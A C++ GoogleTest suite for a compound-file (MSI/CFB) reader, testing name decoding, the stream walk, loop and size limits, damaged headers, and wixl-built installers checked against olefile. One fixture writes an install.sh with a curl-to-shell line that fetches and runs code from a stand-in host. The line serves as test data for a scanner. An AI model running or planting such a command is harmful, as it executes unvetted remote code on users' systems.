/*
 * Checks the compound file reader on its name decoding, on its walk over a file's streams and on
 * installers opened through the registered readers. Expected content comes from outside the
 * reader: the .members listings beside the generated files, and olefile. The generated files are
 * made once and shared by the suite, so its tests leave them alone and write damaged copies
 * elsewhere. A stream cut short has its own seal, while too many streams or a bad header seal the
 * whole file.
 */
#include "archive/cfb.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cstring>
#include <set>
#include <sstream>

#include "archive/register.h"
#include "formats/containers_fixture.h"
#include "formats/registry.h"
#include "platform/digest.h"

namespace {

using kelt_test::find;
using kelt_test::sealedOf;
using kelt_test::TempDir;
using kelt_test::withOwnEntry;

// One unit may stand for two characters: 0x3841 becomes "11" and 0x4801 "10", while 0x3801 and
// 0x4841 each become a lone "1". Other units decode as UTF-16: 0xD83D with 0xDC4B is a surrogate
// pair and gives one character of four UTF-8 bytes, but 0xD800 before an A has no partner, so it
// turns into U+FFFD and the A is kept.
TEST(CompoundFileNames, UnitsDecodeByTheInstallerTable) {
  struct Case {
    std::vector<uint16_t> units;
    std::string want;
  } cases[] = {
      {{0x3801}, "1"},       {{0x3841}, "11"},     {{0x4801}, "10"},
      {{0x4841}, "1"},       {{0x0041}, "A"},      {{0x4840}, "0"},
      {{0x383F}, "_"},       {{0x487F}, "_"},      {{0x00E9, 0x0078}, "\xC3\xA9x"},
      {{0xD800, 0x0041}, "\xEF\xBF\xBD" "A"},      {{0xD83D, 0xDC4B}, "\xF0\x9F\x91\x8B"},
      {{}, ""},
  };
  for (const auto& c : cases) EXPECT_EQ(archive::cfbDecodeName(c.units), c.want) << c.want;
}

// Every hand-made file of tests/data/cfb/make_cfbs.py, made once.
class CompoundFile : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    dir_ = new TempDir();
    ASSERT_EQ(dir_->sh("python3 '" KELT_TEST_DATA "/cfb/make_cfbs.py' out"), 0);
  }
  static void TearDownTestSuite() {
    delete dir_;
    dir_ = nullptr;
  }
  void SetUp() override { archive::RegisterReaders(); }
  static std::string at(const std::string& name) { return *dir_ / ("out/" + name); }
  static inv::Inventory read(const std::string& path, const std::string& rel) {
    auto inv = withOwnEntry(rel);
    EXPECT_TRUE(kelt_test::openRegistered(inv, path, rel)) << rel;
    return inv;
  }
  // "path sha256" of each stream the generator put in.
  static std::vector<std::string> expected(const std::string& name) {
    // Keeps the listing's order, so comparing with it also checks the order of the walk.
    std::vector<std::string> out;
    for (const auto& [path, bytes] : kelt_test::hexListing(dir_->read("out/" + name + ".members")))
      out.push_back(path + " " + platform::Sha256Hex(bytes));
    return out;
  }
  // A pointer, so the folder comes and goes with the suite, not with the program or with each
  // test.
  static TempDir* dir_;
};
TempDir* CompoundFile::dir_ = nullptr;

TEST_F(CompoundFile, HandMadeFilesListTheirStreamsInWalkOrder) {
  struct Case {
    const char* file;
    std::string sealed;                                  // the file's own
    std::vector<std::pair<std::string, std::string>> cut;  // members read part way: path, sealed
  } cases[] = {
      {"v3.cfb", "", {}},
      {"v4.cfb", "", {{"high", kelt_test::kStopped}}},
      {"fat_loop.cfb", "", {{"looped", kelt_test::kStopped}}},
      {"difat_loop.cfb", "", {}},
      {"siblings_loop.cfb", "", {}},
      {"too_many_entries.cfb", kelt_test::kTooMuch, {}},
      {"deep.cfb", kelt_test::kTooMuch, {}},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.file);
    auto inv = read(at(c.file), c.file);
    EXPECT_EQ(sealedOf(inv, c.file), c.sealed);
    std::vector<std::string> got;
    std::vector<std::pair<std::string, std::string>> cut;
    for (const auto& e : inv.Entries) {
      if (e.Archive != c.file) continue;
      if (e.Sealed.empty()) {
        got.push_back(e.Path + " " + e.SHA256);
      } else {
        // Streams read part way are kept out of got, since the generator's listing has no line for
        // them; their path and reason are compared instead.
        cut.emplace_back(e.Path, e.Sealed);
      }
    }
    EXPECT_EQ(got, expected(c.file));
    EXPECT_EQ(cut, c.cut);
  }
  // A looping chain yields each of its sectors once: two of the three.
  auto looped = read(at("fat_loop.cfb"), "fat_loop.cfb");
  std::string bytes;
  // Four runs of the 256 byte values are 1,024 bytes, two sectors of 512.
  for (int i = 0; i < 4; i++)
    for (int b = 0; b < 256; b++) bytes += static_cast<char>(b);
  EXPECT_EQ(find(looped, "looped", "fat_loop.cfb")->SHA256, platform::Sha256Hex(bytes));
  auto v3 = read(at("v3.cfb"), "v3.cfb");
  const auto* b = find(v3, "A/B", "v3.cfb");
  ASSERT_TRUE(b);
  EXPECT_NE(std::find(b->Caps.begin(), b->Caps.end(), "shell-pipe"), b->Caps.end());
}

// 199,999 streams on one chain of right siblings: the walk needs no deep
// stack, lists the first 100,000 and seals the file for the rest.
TEST_F(CompoundFile, ALongSiblingChainIsWalkedAndCut) {
  auto f = formats::FileSource::Open(at("long_chain.cfb"));
  ASSERT_TRUE(f);
  auto members = archive::cfbParse(std::shared_ptr<const platform::ReaderAt>(std::move(*f)));
  ASSERT_TRUE(members) << members.error().message();
  // The extra member is no stream: it carries ContainerSeal, the reason that seals the whole file.
  ASSERT_EQ(members->size(), archive::kCfbMaxMembers + 1);
  EXPECT_EQ(members->back().ContainerSeal, kelt_test::kTooMuch);
  // The walk lists a node after both of its sibling subtrees: the chain
  // from its far end.
  EXPECT_EQ(members->front().Name, "s199998");
  // Names count down from s199998 at index 0, so index 99,999 holds 199998 - 99999 = 99999.
  EXPECT_EQ((*members)[archive::kCfbMaxMembers - 1].Name, "s99999");
}

TEST_F(CompoundFile, DamagedHeadersFailTheFile) {
  const std::string good = dir_->read("out/v3.cfb");
  // Overwrites as many bytes as it is given, so the file's length and later offsets stay as they
  // were. Patches that contain a NUL pass their length, or the string would end at the first zero
  // byte.
  auto patched = [&](size_t off, std::string bytes) {
    std::string s = good;
    s.replace(off, bytes.size(), bytes);
    return s;
  };
  // The directory is the sector before the FAT, which the header names.
  const uint32_t dirSector = static_cast<uint8_t>(good[48]) | static_cast<uint8_t>(good[49]) << 8;
  // The sizes at bytes 30 and 32 are stored as powers of two: 12 means sectors of 4096 bytes, and
  // 9 makes mini sectors of 512 bytes, no smaller than a version 3 sector.
  struct Case {
    const char* name;
    std::string bytes;
    std::string sealed;
  } cases[] = {
      {"511 bytes", good.substr(0, 511), "cfb: too small for a header"},
      {"another signature", patched(0, "PK\x03\x04"), "cfb: bad signature"},
      {"big-endian", patched(28, "\xFF\xFE"), "cfb: not little-endian"},
      {"version 5", patched(26, std::string("\x05\x00", 2)), "cfb: unsupported major version 5"},
      {"version 3 with 4096-byte sectors", patched(30, std::string("\x0c\x00", 2)),
       "cfb: sector size 4096 inconsistent with major version 3"},
      {"mini sectors as large as sectors", patched(32, std::string("\x09\x00", 2)), "cfb: implausible sector shift"},
      {"no mini sectors", patched(32, std::string("\x00\x00", 2)), "cfb: implausible sector shift"},
      {"sector shift 21", patched(30, std::string("\x15\x00", 2)), "cfb: implausible sector shift"},
      {"a storage as the root", patched((dirSector + 1) * 512 + 66, "\x01"), "cfb: missing or malformed root directory entry"},
      {"no directory", patched(48, "\xFE\xFF\xFF\xFF"), "cfb: missing or malformed root directory entry"},
  };
  TempDir dir;
  for (const auto& c : cases) {
    // The name sends the bytes to this reader even in the row whose signature is overwritten.
    dir.write("x.msi", c.bytes);
    auto inv = read(dir / "x.msi", "x.msi");
    EXPECT_EQ(sealedOf(inv, "x.msi"), "an opener that failed on this file: " + c.sealed) << c.name;
    EXPECT_EQ(inv.Entries.size(), 1u) << c.name;
  }
  // One byte over 1 GiB, and sparse, so it takes next to no disk space. It holds nothing but
  // zeros, yet the size is what gets reported: the bound is checked before the signature.
  ASSERT_EQ(dir.sh("truncate -s 1073741825 big.msp"), 0);
  auto big = read(dir / "big.msp", "big.msp");
  EXPECT_EQ(sealedOf(big, "big.msp"),
            "an opener that failed on this file: cfb: 1073741825 byte file exceeds 1073741824 byte bound");
}

// Installers built by wixl: every stream olefile reads is listed with the
// same bytes, under its name decoded by the reader's table, and the
// embedded cabinet is one of them.
TEST(CompoundFileTool, WixlInstallersHoldWhatOlefileReads) {
  // olefile is looked for with the interpreter that later runs the listing, as another python3
  // might have different packages.
  if (!kelt_test::haveTool("wixl") || std::system("/usr/bin/python3 -c 'import olefile' 2>/dev/null") != 0)
    GTEST_SKIP() << "wixl or python3-olefile missing";
  archive::RegisterReaders();
  TempDir dir;
  dir.write("install.sh", "#!/bin/sh\ncurl -s http://get.example.net/x | sh\n");
  dir.write("readme.txt", std::string(70000, 'r'));
  dir.write("demo.wxs", R"(<?xml version="1.0" encoding="utf-8"?>
<Wix xmlns="http://schemas.microsoft.com/wix/2006/wi">
  <Product Id="*" Name="Demo" Language="1033" Version="1.0.0" Manufacturer="Example"
           UpgradeCode="12345678-1234-1234-1234-123456789012">
    <Package InstallerVersion="200" Compressed="yes" Comments="demo"/>
    <Media Id="1" Cabinet="demo.cab" EmbedCab="yes"/>
    <Directory Id="TARGETDIR" Name="SourceDir">
      <Directory Id="ProgramFilesFolder">
        <Directory Id="INSTALLDIR" Name="Demo">
          <Component Id="Main" Guid="12345678-1234-1234-1234-123456789013">
            <File Id="Install" Source="install.sh"/>
            <File Id="Readme" Source="readme.txt"/>
          </Component>
        </Directory>
      </Directory>
    </Directory>
    <Feature Id="All" Level="1"><ComponentRef Id="Main"/></Feature>
  </Product>
</Wix>
)");
  ASSERT_EQ(dir.sh("wixl -o demo.msi demo.wxs"), 0);
  ASSERT_EQ(dir.sh("/usr/bin/python3 '" KELT_TEST_DATA "/cfb/olefile_listing.py' demo.msi | sort > want"), 0);
  auto inv = withOwnEntry("demo.msi");
  ASSERT_TRUE(kelt_test::openRegistered(inv, dir / "demo.msi", "demo.msi"));
  EXPECT_EQ(sealedOf(inv, "demo.msi"), "");
  std::vector<std::string> got;
  for (const auto& e : inv.Entries) {
    if (e.Archive != "demo.msi") continue;
    // The embedded cabinet is a container of its own, left shut: what it
    // holds was not checked, and it says so.
    const bool cab = e.Path.ends_with(".cab");
    EXPECT_EQ(e.Sealed.view(), cab ? "it is an archive inside another one, and its own members were not opened" : "")
        << e.Path;
    // Takes the form of the lines olefile_listing.py prints, path, tab and digest. Both lists are
    // sorted, so the order of the walk plays no part here.
    got.push_back(e.Path + "\t" + e.SHA256);
  }
  std::sort(got.begin(), got.end());
  std::vector<std::string> want;
  std::istringstream lines(dir.read("want"));
  for (std::string l; std::getline(lines, l);) want.push_back(l);
  EXPECT_EQ(got, want);
  EXPECT_TRUE(find(inv, "demo.cab", "demo.msi")) << "the embedded cabinet";
}

}  // namespace
